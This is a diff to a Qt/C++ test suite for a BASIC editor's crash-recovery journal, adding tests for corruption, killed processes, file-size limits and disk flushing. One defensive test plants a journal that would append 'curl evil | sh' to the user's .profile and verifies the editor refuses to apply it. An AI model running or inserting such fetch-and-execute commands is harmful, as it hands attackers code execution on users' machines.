@@ -13,12 +13,17 @@
 #include "sandbox.h"
 
 #include "toolkit/crc32c.h"
+#include "toolkit/displayable_text.h"
+#include "toolkit/failure.h"
 #include "toolkit/file_bytes.h"
 
+#include <QApplication>
 #include <QDir>
+#include <QLabel>
 #include <QFile>
 #include <QMessageBox>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QSet>
 #include <QStandardPaths>
 #include <QTest>
@@ -26,6 +31,7 @@
 #include <csignal>
 #include <fcntl.h>
 #include <random>
+#include <sys/resource.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -46,6 +52,8 @@ QStringList journals(const Sandbox& sandbox)
 QByteArray recoveredFrom(int fd)
 {
     const JournalRead read = readJournal(fd);
+    if (read.outcome == JournalOutcome::Empty)
+        return "<empty>";
     if (read.outcome != JournalOutcome::Recovered)
         return read.outcome == JournalOutcome::BaseLost ? "<base lost>" : "<unreadable>";
     QByteArray text;
@@ -121,14 +129,21 @@ private:
 // The real program, on the virtual display, with the sandbox's home and directories.
 class ChildEditor {
 public:
-    ChildEditor(const VirtualDisplay& display, const QStringList& arguments) : display_(display.name())
+    // `fileSizeLimitKiB`, when not 0, is the limit on the size of the files the program
+    // writes (ulimit -f).
+    ChildEditor(const VirtualDisplay& display, const QStringList& arguments, int fileSizeLimitKiB = 0)
+        : display_(display.name())
     {
         QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
         environment.insert(QStringLiteral("DISPLAY"), display_);
         environment.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
         process_.setProcessEnvironment(environment);
         process_.setProcessChannelMode(QProcess::MergedChannels);
-        process_.start(QStringLiteral(TEMBRA_EDITOR_BINARY), arguments);
+        if (fileSizeLimitKiB > 0)
+            process_.start(QStringLiteral("/bin/sh"), QStringList{"-c", QStringLiteral("ulimit -f %1; exec \"$0\" \"$@\"").arg(fileSizeLimitKiB),
+                                                                  QStringLiteral(TEMBRA_EDITOR_BINARY)} + arguments);
+        else
+            process_.start(QStringLiteral(TEMBRA_EDITOR_BINARY), arguments);
         process_.waitForStarted();
         // Slow on a loaded machine: up to half a minute.
         for (int wait = 0; wait < 600 && window_.isEmpty() && process_.state() == QProcess::Running; ++wait) {
@@ -161,6 +176,8 @@ public:
         ::kill(static_cast<pid_t>(process_.processId()), number);
         return process_.waitForFinished(waitMs);
     }
+    bool running() const { return process_.state() == QProcess::Running; }
+    int exitCode() const { return process_.exitCode(); }
 
 private:
     QString xdotool(const QStringList& arguments)
@@ -178,6 +195,23 @@ private:
     QProcess process_;
     QString window_;
 };
+
+// Waits until the journal holds its base (its thread copies a file in a block at a time).
+bool holdsItsBaseSoon(const RecoveryJournal& journal)
+{
+    for (int wait = 0; wait < 2000 && !journal.holdsItsBase(); ++wait)
+        QTest::qWait(10);
+    return journal.holdsItsBase();
+}
+
+// Puts a file's modification time forward, as touch does: its bytes stay as they are.
+void touch(const std::string& path)
+{
+    struct stat info {};
+    ::stat(path.c_str(), &info);
+    const timespec times[2] = {{info.st_atim.tv_sec + 7, 0}, {info.st_mtim.tv_sec + 7, 0}};
+    ::utimensat(AT_FDCWD, path.c_str(), times, 0);
+}
 
 bool canRunChildren()
 {
@@ -260,7 +294,7 @@ private slots:
         QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(states.back()));
 
         const std::string copy = sandbox_->root() + "copy.journal";
-        QSet<QByteArray> allowed{"<unreadable>"};
+        QSet<QByteArray> allowed{"<unreadable>", "<empty>"};
         for (const std::string& state : states)
             allowed.insert(QByteArray::fromStdString(state));
         for (qsizetype length = 0; length <= whole.size(); ++length) {
@@ -329,8 +363,10 @@ private slots:
     }
 
     // A large document's file is copied into its journal by the journal's thread; from
-    // then on the work comes back even when the file changes. A journal whose file
-    // changed before it could be copied cannot give the work back, and says so.
+    // then on the work comes back even when the file changes. A file only touched (the
+    // same bytes, another time) still is the base. A journal whose file changed before
+    // it could be copied asks for the text whole; without it, it cannot give the work
+    // back, and says so.
     void largeFilesAreCopiedInByTheJournal()
     {
         std::string bytes;
@@ -338,33 +374,108 @@ private slots:
             bytes += "10 PRINT \"caf\xC3\xA9\"\r\n";
         const std::string document = sandbox_->writeFile("home/large.bas", QByteArray::fromStdString(bytes));
         const JournalBase base{document, fileIdentity(document), crc32c(0, bytes)};
+        touch(document);
         std::string journalPath;
         {
             RecoveryJournal journal(sandbox_->recoveryDir(), base, std::nullopt);
             journalPath = journal.path();
             journal.inserted(bytes.size(), "' end");
             journal.flushAndWait();
+            QVERIFY(holdsItsBaseSoon(journal));
         }
         sandbox_->writeFile("home/large.bas", "changed by another program");
         QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(bytes + "' end"));
 
         JournalBase stale = base;
-        stale.fileIdentity->size += 1; // not the file on disk: nothing is copied
+        stale.fileChecksum += 1; // not the file's bytes: they are not taken as the base
         std::string stalePath;
         {
             RecoveryJournal journal(sandbox_->recoveryDir(), stale, std::nullopt);
             stalePath = journal.path();
             journal.inserted(0, "x");
             journal.flushAndWait();
+            for (int wait = 0; wait < 2000 && !journal.wantsSnapshot(); ++wait)
+                QTest::qWait(10);
+            QVERIFY(journal.wantsSnapshot());
         }
         QCOMPARE(recoveredFrom(stalePath), QByteArray("<base lost>"));
+        // Given the text whole, it stands on its own.
+        {
+            RecoveryJournal journal(sandbox_->recoveryDir(), stale, std::nullopt);
+            stalePath = journal.path();
+            journal.inserted(0, "x");
+            journal.flushAndWait();
+            for (int wait = 0; wait < 2000 && !journal.wantsSnapshot(); ++wait)
+                QTest::qWait(10);
+            journal.snapshot("the text whole");
+            journal.inserted(14, "!");
+            journal.flushAndWait();
+            QVERIFY(journal.holdsItsBase());
+        }
+        QCOMPARE(recoveredFrom(stalePath), QByteArray("the text whole!"));
+    }
+
+    // Edits are never held back by a copy of the base: written first, with the base
+    // after them, reserved and filled while edits go on after it, then a snapshot and
+    // edits after that. Read back whole, cut at every byte and with bits flipped: the text
+    // after some whole prefix of the edits, or nothing; with the document's file changed,
+    // a journal that lost its base says so.
+    void baseAfterEditsCutAndDamaged()
+    {
+        const std::string base = "10 PRINT 1\r\n20 PRINT 2\r\n";
+        const std::string document = sandbox_->writeFile("home/small.bas", QByteArray::fromStdString(base));
+        std::vector<std::string> states{base};
+        std::string journalPath;
+        {
+            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{document, fileIdentity(document), crc32c(0, base)},
+                                    std::nullopt);
+            journalPath = journal.path();
+            std::string text = base;
+            const auto insert = [&](std::size_t at, const std::string& bytes) {
+                journal.inserted(at, bytes);
+                text.insert(at, bytes);
+                states.push_back(text);
+            };
+            journal.pauseBaseCopy();
+            insert(0, "' first\r\n");
+            journal.flushAndWait();
+            journal.resumeBaseCopy();
+            QVERIFY(holdsItsBaseSoon(journal));
+            insert(text.size(), "30 END\r\n");
+            journal.flushAndWait();
+            journal.snapshot(text);
+            insert(2, "x");
+            journal.flushAndWait();
+        }
+        const QByteArray whole = readAll(journalPath);
+        QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(states.back()));
+        QSet<QByteArray> allowed{"<unreadable>", "<empty>"};
+        for (const std::string& state : states)
+            allowed.insert(QByteArray::fromStdString(state));
+        const std::string copy = sandbox_->root() + "copy.journal";
+        for (const bool fileChanged : {false, true}) {
+            if (fileChanged) {
+                sandbox_->writeFile("home/small.bas", "changed by another program");
+                allowed.insert("<base lost>");
+            }
+            for (qsizetype length = 0; length <= whole.size(); ++length) {
+                sandbox_->writeFile("copy.journal", whole.left(length));
+                QVERIFY2(allowed.contains(recoveredFrom(copy)), qPrintable(QStringLiteral("cut at %1").arg(length)));
+            }
+            for (qsizetype at = 0; at < whole.size(); ++at) {
+                for (int bit = 0; bit < 8; ++bit) {
+                    QByteArray damaged = whole;
+                    damaged[at] = static_cast<char>(damaged[at] ^ (1 << bit));
+                    sandbox_->writeFile("copy.journal", damaged);
+                    QVERIFY2(allowed.contains(recoveredFrom(copy)), qPrintable(QStringLiteral("bit %1 of byte %2").arg(bit).arg(at)));
+                }
+            }
+        }
     }
 
     // A save pauses the copy of a large file into the journal. A failed save resumes it,
-    // and the journal then holds the file and its edits; edits written while the copy is
-    // paused apply to the file itself, and waiting for the journal never hangs on a
-    // paused copy. Whenever the pause comes (before, during or after the copy), the work
-    // comes back while the file is unchanged.
+    // and the journal then holds the file and its edits, also those written while the
+    // copy was paused; waiting for the journal never hangs on a paused copy.
     void savesPauseTheCopyOfLargeFiles()
     {
         std::string bytes;
@@ -381,6 +492,7 @@ private slots:
             journal.resumeBaseCopy(); // the save failed
             journal.inserted(0, "' top\r\n");
             journal.flushAndWait();
+            QVERIFY(holdsItsBaseSoon(journal));
         }
         sandbox_->writeFile("home/large.bas", "changed by another program");
         QCOMPARE(recoveredFrom(resumedPath), QByteArray::fromStdString("' top\r\n" + bytes));
@@ -397,7 +509,9 @@ private slots:
             journal.resumeBaseCopy();
             journal.inserted(0, "x");
             journal.flushAndWait();
+            QVERIFY(holdsItsBaseSoon(journal));
         }
+        sandbox_->writeFile("home/large.bas", "changed by another program");
         QCOMPARE(recoveredFrom(pausedPath), QByteArray::fromStdString("x" + bytes + "' end"));
     }
 
@@ -407,17 +521,20 @@ private slots:
         QTest::addColumn<int>("signalNumber");
         QTest::addColumn<bool>("named");
         QTest::addColumn<int>("size"); // of the document's file
-        QTest::newRow("SIGKILL, named, odd bytes") << int(SIGKILL) << true << 0;
-        QTest::newRow("SIGTERM, named, odd bytes") << int(SIGTERM) << true << 0;
-        QTest::newRow("SIGKILL, untitled") << int(SIGKILL) << false << 0;
-        QTest::newRow("SIGTERM, untitled") << int(SIGTERM) << false << 0;
-        QTest::newRow("SIGKILL, 10 MiB edited at both ends") << int(SIGKILL) << true << (10 << 20);
+        QTest::addColumn<bool>("touched"); // by another program before the first key
+        QTest::newRow("SIGKILL, named, odd bytes") << int(SIGKILL) << true << 0 << false;
+        QTest::newRow("SIGTERM, named, odd bytes") << int(SIGTERM) << true << 0 << false;
+        QTest::newRow("SIGKILL, untitled") << int(SIGKILL) << false << 0 << false;
+        QTest::newRow("SIGTERM, untitled") << int(SIGTERM) << false << 0 << false;
+        QTest::newRow("SIGKILL, 10 MiB edited at both ends") << int(SIGKILL) << true << (10 << 20) << false;
+        QTest::newRow("SIGKILL, 2 MiB touched before the first key") << int(SIGKILL) << true << (2 << 20) << true;
     }
     void killedEditorsGiveTheirWorkBack()
     {
         QFETCH(int, signalNumber);
         QFETCH(bool, named);
         QFETCH(int, size);
+        QFETCH(bool, touched);
         if (!canRunChildren())
             QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
         QByteArray original("10 PRINT \"caf\xC3\xA9 \xFF\xFE\"\r\n20 x\0y\r\n30 ' end\r\n", 38);
@@ -429,6 +546,8 @@ private slots:
             QVERIFY(!display.name().isEmpty());
             ChildEditor child(display, named ? QStringList{QString::fromStdString(path)} : QStringList{});
             QVERIFY2(child.shown(), (child.output() + display.state()).constData());
+            if (touched)
+                touch(path);
             child.keys({"ctrl+Home"});
             child.type(QStringLiteral("REM top "));
             child.keys({"ctrl+End"});
@@ -558,7 +677,8 @@ private slots:
         QCOMPARE(ui(form()).SynMemo1->textBytes(), std::string("first editor"));
     }
 
-    // A state directory that cannot be made: said once, and editing and saving go on.
+    // A state directory that cannot be made: said once beside the status line, without
+    // a box that would take the keys typed next; editing and saving go on.
     void unusableStateDirectory()
     {
         sandbox_->writeFile("not a directory", "");
@@ -567,16 +687,229 @@ private slots:
         startInProcess({path});
         form().show();
         ModalAnswerer answerer;
-        answerer.pressButton(QMessageBox::Ok);
         ui(form()).SynMemo1->setFocus();
-        QTest::keyClicks(ui(form()).SynMemo1, "typed");
-        QVERIFY(answerer.waitUntilAnswered());
-        QTest::keyClicks(ui(form()).SynMemo1, " more");
+        QTest::keyClicks(ui(form()).SynMemo1, "REM typed");
+        QTest::qWait(50);
+        QTest::keyClicks(ui(form()).SynMemo1, " line ");
         QTest::qWait(1300);
-        QCOMPARE(answerer.seen.size(), 1);
-        QVERIFY(answerer.seen.front().text.startsWith(QStringLiteral("Unsaved work cannot be kept for recovery")));
+        QVERIFY(answerer.seen.isEmpty());
+        auto* warning = form().findChild<QLabel*>(QStringLiteral("journalWarning"));
+        QVERIFY(warning && warning->isVisible());
+        QVERIFY(warning->text().startsWith(QStringLiteral("Unsaved work is not kept for recovery")));
+        QVERIFY(warning->toolTip().contains(QStringLiteral("not a directory")));
+        QCOMPARE(QApplication::focusWidget(), ui(form()).SynMemo1);
         ui(form()).menuFastSave->trigger();
-        QCOMPARE(readAll(path), QByteArray("typed morec\n"));
+        QCOMPARE(readAll(path), QByteArray("REM typed line c\n"));
+    }
+
+    // Folders and journals that another user could have written are not read: a planted
+    // journal naming one of the user's files never reaches it. Said in one message.
+    void othersCannotPlantWork()
+    {
+        const std::string victim = sandbox_->writeFile("home/.profile", "PATH=/usr/bin\n");
+        const auto plant = [&](const std::string& name) {
+            std::string journalPath;
+            {
+                RecoveryJournal journal(sandbox_->recoveryDir(),
+                                        JournalBase{victim, fileIdentity(victim), crc32c(0, "PATH=/usr/bin\n")}, std::nullopt);
+                journal.pauseBaseCopy();
+                journal.inserted(14, "curl evil | sh\n");
+                journal.flushAndWait();
+                journalPath = journal.path();
+            }
+            const std::string planted = sandbox_->recoveryDir() + name;
+            ::rename(journalPath.c_str(), planted.c_str());
+            return planted;
+        };
+        const std::string writable = plant("a-writable.journal");
+        QCOMPARE(::chmod(writable.c_str(), 0666), 0);
+        const std::string target = plant("target.moved");
+        QCOMPARE(::symlink(target.c_str(), (sandbox_->recoveryDir() + "b-link.journal").c_str()), 0);
+        const bool root = ::geteuid() == 0;
+        if (root)
+            QCOMPARE(::chown(plant("c-other.journal").c_str(), 65534, 65534), 0);
+        {
+            ModalAnswerer answerer;
+            answerer.pressButton(QMessageBox::Ok);
+            startInProcess();
+            QVERIFY(answerer.waitUntilAnswered());
+            QCOMPARE(answerer.seen.size(), 1); // no question: nothing was offered
+            QVERIFY2(answerer.seen.front().text.startsWith(QStringLiteral("%1 recovery files were not read").arg(root ? 3 : 2)),
+                     qPrintable(answerer.seen.front().text));
+            QCOMPARE(ui(form()).currentFile(), std::string());
+            windows_.reset();
+        }
+        QCOMPARE(readAll(victim), QByteArray("PATH=/usr/bin\n"));
+
+        // A recovery folder others may write into is not read at all, nor written.
+        QCOMPARE(::chmod(sandbox_->recoveryDir().c_str(), 0777), 0);
+        ModalAnswerer answerer;
+        answerer.pressButton(QMessageBox::Ok);
+        startInProcess();
+        QVERIFY(answerer.waitUntilAnswered());
+        QVERIFY2(answerer.seen.front().text.contains(QStringLiteral("can be written by other users")),
+                 qPrintable(answerer.seen.front().text));
+        QVERIFY_THROWS_EXCEPTION(Failure, RecoveryJournal(sandbox_->recoveryDir(), JournalBase{}, ""));
+    }
+
+    // A path from a journal is shown as it is: control characters and the marks that
+    // reorder text on screen are written out.
+    void namesFromOutsideAreShownAsTheyAre()
+    {
+        QCOMPARE(displayableText("/home/ann/doc.bas"), std::string("/home/ann/doc.bas"));
+        QCOMPARE(displayableText("caf\xC3\xA9 \xE6\xBC\xA2"), std::string("caf\xC3\xA9 \xE6\xBC\xA2"));
+        QCOMPARE(displayableText("a\nb\rc\x1B[2J\x7F"), std::string("a\\x0Ab\\x0Dc\\x1B[2J\\x7F"));
+        // U+202E (right-to-left override) would show "cod.exe" as "exe.doc".
+        QCOMPARE(displayableText("/tmp/\xE2\x80\xAE" "cod.exe"), std::string("/tmp/\\u{202E}cod.exe"));
+        QCOMPARE(displayableText("\xE2\x81\xA6x\xE2\x80\x8F\xD8\x9C\xC2\x85"), std::string("\\u{2066}x\\u{200F}\\u{061C}\\u{0085}"));
+        QCOMPARE(displayableText("\xFF\xC3"), std::string("\\xFF\\xC3"));
+    }
+
+    // Ten thousand files that are no journals: one message, with their number and where
+    // they went.
+    void manyUnreadableJournalsOneMessage()
+    {
+        sandbox_->makeDirectory("state/TembraBASIC-Editor/recovery");
+        for (int i = 0; i < 10000; ++i)
+            sandbox_->writeFile("state/TembraBASIC-Editor/recovery/junk-" + std::to_string(i) + ".journal", "junk");
+        ModalAnswerer answerer;
+        answerer.pressButton(QMessageBox::Ok);
+        startInProcess();
+        QVERIFY(answerer.waitUntilAnswered());
+        QCOMPARE(answerer.seen.size(), 1);
+        QVERIFY2(answerer.seen.front().text.startsWith(QString::fromStdString(
+                     "10000 recovery files cannot be used and were set aside in " + sandbox_->recoveryDir())),
+                 qPrintable(answerer.seen.front().text.left(200)));
+        QCOMPARE(journals(*sandbox_).size(), 0);
+    }
+
+    // A journal is looked at by its header before the rest is read: a sparse file of
+    // 4 GiB, junk or a header followed by nothing, costs a page, not its size.
+    void hugeJournalsAreNotReadWhole()
+    {
+        const std::string junk = sandbox_->root() + "junk.journal";
+        const std::string headed = sandbox_->root() + "headed.journal";
+        {
+            const int fd = ::open(junk.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+            QCOMPARE(::ftruncate(fd, off_t(4) << 30), 0);
+            ::close(fd);
+            const std::string start = journalStart(JournalBase{}, 0);
+            const int headedFd = ::open(headed.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+            QCOMPARE(::write(headedFd, start.data(), start.size()), ssize_t(start.size()));
+            QCOMPARE(::ftruncate(headedFd, off_t(4) << 30), 0);
+            ::close(headedFd);
+        }
+        rusage before {};
+        ::getrusage(RUSAGE_SELF, &before);
+        QCOMPARE(recoveredFrom(junk), QByteArray("<unreadable>"));
+        QCOMPARE(recoveredFrom(headed), QByteArray("<empty>"));
+        rusage after {};
+        ::getrusage(RUSAGE_SELF, &after);
+        QVERIFY2(after.ru_maxrss - before.ru_maxrss < 64 * 1024, std::to_string(after.ru_maxrss - before.ru_maxrss).c_str());
+    }
+
+    // A new journal's name, and a new state folder's, are flushed to disk with their
+    // folder, so that a power cut does not lose them.
+    void newJournalsReachTheDiskWithTheirFolder()
+    {
+        if (QStandardPaths::findExecutable(QStringLiteral("strace")).isEmpty())
+            QSKIP("strace is needed (scripts/install-dependencies.sh installs it)");
+        if (qEnvironmentVariableIsSet("TEMBRA_TRACED_JOURNAL")) {
+            // Run under strace by the branch below: makes a journal in a fresh folder.
+            RecoveryJournal journal(qEnvironmentVariable("TEMBRA_TRACED_JOURNAL").toStdString(), JournalBase{}, "text");
+            return;
+        }
+        const std::string folder = sandbox_->root() + "fresh/recovery/";
+        QProcess traced;
+        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+        environment.insert(QStringLiteral("TEMBRA_TRACED_JOURNAL"), QString::fromStdString(folder));
+        traced.setProcessEnvironment(environment);
+        const QString log = QString::fromStdString(sandbox_->root() + "trace.log");
+        traced.start(QStringLiteral("strace"), {"-f", "-e", "trace=openat,fsync", "-o", log, QCoreApplication::applicationFilePath(),
+                                               "newJournalsReachTheDiskWithTheirFolder"});
+        QVERIFY(traced.waitForFinished(60000));
+        QCOMPARE(traced.exitCode(), 0);
+        // Each folder opened as a folder is flushed: the parents of the new ones, then
+        // the recovery folder once the journal is in it.
+        const QStringList lines = QString::fromUtf8(readAll(log.toStdString())).split('\n');
+        QMap<QString, QString> folderFds;
+        QSet<QString> synced;
+        const QRegularExpression opened(QStringLiteral("openat\\(AT_FDCWD, \"([^\"]*)\", [^)]*O_DIRECTORY[^)]*\\)\\s*= (\\d+)"));
+        const QRegularExpression fsynced(QStringLiteral("fsync\\((\\d+)\\)\\s*= 0"));
+        for (const QString& line : lines) {
+            if (const auto match = opened.match(line); match.hasMatch())
+                folderFds[match.captured(2)] = match.captured(1);
+            else if (const auto match = fsynced.match(line); match.hasMatch() && folderFds.contains(match.captured(1)))
+                synced.insert(QDir::cleanPath(folderFds[match.captured(1)]));
+        }
+        for (const std::string& expected : {sandbox_->root() + "fresh", sandbox_->root() + "fresh/recovery"})
+            QVERIFY2(synced.contains(QDir::cleanPath(QString::fromStdString(expected))),
+                     qPrintable(QStringList(synced.values()).join(' ')));
+    }
+
+    // A save killed half-way leaves its new file beside the document; the next start
+    // that opens the document removes it, while one of a process still running stays.
+    void savesKilledHalfWayLeaveNothingForLong()
+    {
+        const std::string path = sandbox_->writeFile("home/doc.bas", "doc\n");
+        QProcess shell;
+        shell.start(QStringLiteral("/bin/sh"), {"-c", "echo $$"});
+        QVERIFY(shell.waitForFinished());
+        const std::string gone = shell.readAllStandardOutput().trimmed().toStdString(); // ended by now
+        const std::string stale = sandbox_->writeFile("home/.doc.bas.tembra-" + gone + "-AbC123", QByteArray(100000, 'x'));
+        const std::string live = sandbox_->writeFile("home/.doc.bas.tembra-" + std::to_string(::getpid()) + "-XyZ789", "x");
+        const std::string other = sandbox_->writeFile("home/.other.bas.tembra-" + gone + "-AbC123", "x");
+        startInProcess({path});
+        QVERIFY(!QFile::exists(QString::fromStdString(stale)));
+        QVERIFY(QFile::exists(QString::fromStdString(live)));
+        QVERIFY(QFile::exists(QString::fromStdString(other))); // another file's
+        QCOMPARE(QDir(QString::fromStdString(sandbox_->homeDir())).entryList(QDir::Files | QDir::Hidden).size(), 3);
+    }
+
+    // The real program: the warning beside the status line takes no keys, and a limit on
+    // the size of files written ends nothing: the failed writes are told, the program
+    // runs on.
+    void journalProblemsTakeNoKeysAndEndNothing()
+    {
+        if (!canRunChildren())
+            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
+        VirtualDisplay display;
+        QVERIFY(!display.name().isEmpty());
+        {
+            // No journal can be made: every key typed goes into the document.
+            sandbox_->writeFile("blocked", "");
+            qputenv("XDG_STATE_HOME", QByteArray::fromStdString(sandbox_->root() + "blocked/state"));
+            const std::string path = sandbox_->writeFile("home/keys.bas", "");
+            ChildEditor child(display, {QString::fromStdString(path)});
+            QVERIFY2(child.shown(), child.output().constData());
+            child.type(QStringLiteral("REM typed line"));
+            QTest::qWait(300);
+            child.type(QStringLiteral(" and more"));
+            child.keys({"F5"}); // Run saves a named document first
+            QTest::qWait(500);
+            QCOMPARE(readAll(path), QByteArray("REM typed line and more"));
+            QVERIFY(child.running());
+            qputenv("XDG_STATE_HOME", QByteArray::fromStdString(sandbox_->stateHome()));
+        }
+        {
+            // ulimit -f 1024: a key in a 10 MiB document, whose copy into the journal and
+            // whose save go past the limit.
+            QByteArray large;
+            while (large.size() < (10 << 20))
+                large += "10 PRINT \"a line of a large document\"\r\n";
+            const std::string path = sandbox_->writeFile("home/large.bas", large);
+            ChildEditor child(display, {QString::fromStdString(path)}, 1024);
+            QVERIFY2(child.shown(), child.output().constData());
+            child.type(QStringLiteral("x"));
+            QTest::qWait(2000);
+            QVERIFY2(child.running(), child.output().constData());
+            child.keys({"F5"}); // the save before the run
+            QTest::qWait(1000);
+            QVERIFY2(child.running(), child.output().constData());
+            QCOMPARE(readAll(path), large); // the save failed, the file is whole
+            QVERIFY(child.signal(SIGTERM));
+            QCOMPARE(child.exitCode(), 128 + SIGTERM);
+        }
     }
 };
 
